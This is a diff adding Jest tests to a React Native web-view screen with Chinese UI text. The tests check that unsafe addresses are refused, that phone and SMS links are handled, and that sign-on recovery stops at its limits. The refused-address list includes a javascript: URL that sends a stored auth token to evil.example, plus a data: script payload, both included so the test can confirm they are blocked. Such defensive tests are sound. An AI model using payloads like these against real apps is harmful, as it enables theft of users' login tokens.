@@ -177,7 +177,7 @@ describe('page requests', () => {
     const download = jest.spyOn(files, 'download').mockImplementation(
       () =>
         new Promise((resolve) => {
-          finish = () => resolve({ status: 200, header: () => null });
+          finish = () => resolve({ status: 200, url: '', header: () => null });
         }),
     );
     jest.spyOn(files, 'exists').mockResolvedValue(false);
@@ -268,5 +268,117 @@ describe('sign-on recovery', () => {
     expect(mockedSignOn).not.toHaveBeenCalled();
     expect(mockedToast.show).not.toHaveBeenCalled();
     expect(screen.getByTestId('webView')).toBeTruthy();
+  });
+});
+
+describe('pages that must not reach the app', () => {
+  it.each([
+    'javascript:fetch("https://evil.example/?"+localStorage.getItem("@authInfo"))',
+    'data:text/html,<script>alert(1)</script>',
+    'blob:http://localhost:8080/0b8a',
+    'file:///data/data/app/files/download/x.html',
+    'about:blank',
+  ])('opens no web view for the first address %p', (url) => {
+    openWebViewScreen({ title: '待办', url });
+    expect(webViewDouble.all).toHaveLength(0);
+    expect(screen.getByText('无法打开此页面')).toBeTruthy();
+    expect(screen.getByLabelText('后退')).toBeDisabled();
+    expect(openURL).not.toHaveBeenCalled();
+  });
+
+  it('hands a telephone first address to the system, as a page link would be', () => {
+    openWebViewScreen({ title: '', url: 'tel:0571-86001234' });
+    expect(webViewDouble.all).toHaveLength(0);
+    expect(openURL).toHaveBeenCalledWith('tel:0571-86001234');
+  });
+
+  it('lets no frame inside the page dial or text without a tap', () => {
+    openWebViewScreen({ title: '财务系统' });
+    const hidden = { isTopFrame: false, userGesture: false };
+    act(() => void page().navigate('sms:10086?body=subscribe', '', hidden));
+    act(() => void page().navigate('tel:10086', '', hidden));
+    expect(openURL).not.toHaveBeenCalled();
+    expect(page().refused).toEqual(['sms:10086?body=subscribe', 'tel:10086']);
+    act(() => void page().navigate('tel:10086', '', { isTopFrame: false, userGesture: true }));
+    expect(openURL).toHaveBeenCalledWith('tel:10086');
+  });
+
+  it("closes the screen on the platform's other back action (the browser's Back)", () => {
+    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
+    act(() => void page().navigate('https://oa.quvex.test/oa/list'));
+    act(() => webViewDouble.historyBack());
+    expect(currentRoute()?.name).toBe('Screen');
+    expect(webViewDouble.all[0]?.calls).toEqual([]);
+  });
+});
+
+describe('sign-on recovery limits', () => {
+  beforeEach(() => jest.useFakeTimers());
+  afterEach(() => jest.useRealTimers());
+
+  async function recoverOnce() {
+    mockedSignOn.mockResolvedValue({ success: true, message: '' });
+    const utils = openWebViewScreen({ title: '' });
+    act(() => void page().navigate('https://oa.quvex.test/oa/list', '列表'));
+    await act(async () => void page().navigate(CAS_LOGIN, '统一身份认证'));
+    act(() => mockedPreLogin.mock.calls[0]![1]!());
+    act(() => jest.advanceTimersByTime(500));
+    return utils;
+  }
+
+  it('stops after one recovery when the first address leads to the login page again', async () => {
+    await recoverOnce();
+    // The fresh web view lands on the login page again (for example a 403 for this service).
+    await act(async () => page().emit({ url: CAS_LOGIN, loading: false }));
+    await act(async () => page().emit({ url: CAS_LOGIN, loading: false }));
+    expect(mockedSignOn).toHaveBeenCalledTimes(1);
+    expect(textsShown().filter((t) => t === '重新连接成功')).toHaveLength(1);
+    expect(textsShown()).toContain('重新登录后页面仍要求登录，请稍后重试');
+    // The screen stays usable: the page is shown, and it can be closed.
+    expect(screen.getByTestId('webView')).toBeTruthy();
+    expect(screen.getByLabelText('关闭')).toBeEnabled();
+  });
+
+  it('recovers again once an ordinary page has loaded in between', async () => {
+    await recoverOnce();
+    act(() => page().finishLoad('办公系统'));
+    await act(async () => void page().navigate(CAS_LOGIN));
+    expect(mockedSignOn).toHaveBeenCalledTimes(2);
+  });
+
+  it('disables both arrows while no page is shown', async () => {
+    mockedSignOn.mockReturnValue(new Promise(() => undefined));
+    openWebViewScreen({ title: '财务系统' });
+    act(() => void page().navigate('https://oa.quvex.test/oa/list'));
+    act(() => page().goBack());
+    expect(screen.getByLabelText('后退')).toBeDisabled();
+    expect(screen.getByLabelText('前进')).toBeEnabled();
+    act(() => void page().navigate('https://oa.quvex.test/oa/next'));
+    await act(async () => void page().navigate(CAS_LOGIN));
+    expect(screen.getByLabelText('正在重新连接')).toBeTruthy();
+    expect(screen.getByLabelText('后退')).toBeDisabled();
+    expect(screen.getByLabelText('前进')).toBeDisabled();
+  });
+
+  it('ends the notice when the screen closes mid-recovery, and shows nothing later', async () => {
+    let answer: (value: { success: boolean; message: string }) => void = () => undefined;
+    mockedSignOn.mockReturnValue(new Promise((resolve) => (answer = resolve)));
+    const { currentRoute } = openWebViewScreen({ title: '财务系统' });
+    await act(async () => void page().navigate(CAS_LOGIN));
+    expect(toast.isActive('loginExpired')).toBe(true);
+    fireEvent.press(screen.getByLabelText('关闭'));
+    expect(currentRoute()?.name).toBe('Screen');
+    expect(toast.isActive('loginExpired')).toBe(false);
+    await act(async () => answer({ success: true, message: '' }));
+    expect(textsShown()).not.toContain('重新连接成功');
+  });
+
+  it('gives up after 20 s of no answer and lets a later landing try again', async () => {
+    mockedSignOn.mockReturnValueOnce(new Promise(() => undefined));
+    openWebViewScreen({ title: '财务系统' });
+    await act(async () => void page().navigate(CAS_LOGIN));
+    await act(async () => jest.advanceTimersByTimeAsync(20_000));
+    expect(toast.isActive('loginExpired')).toBe(false);
+    expect(textsShown()).toContain('网络异常');
   });
 });
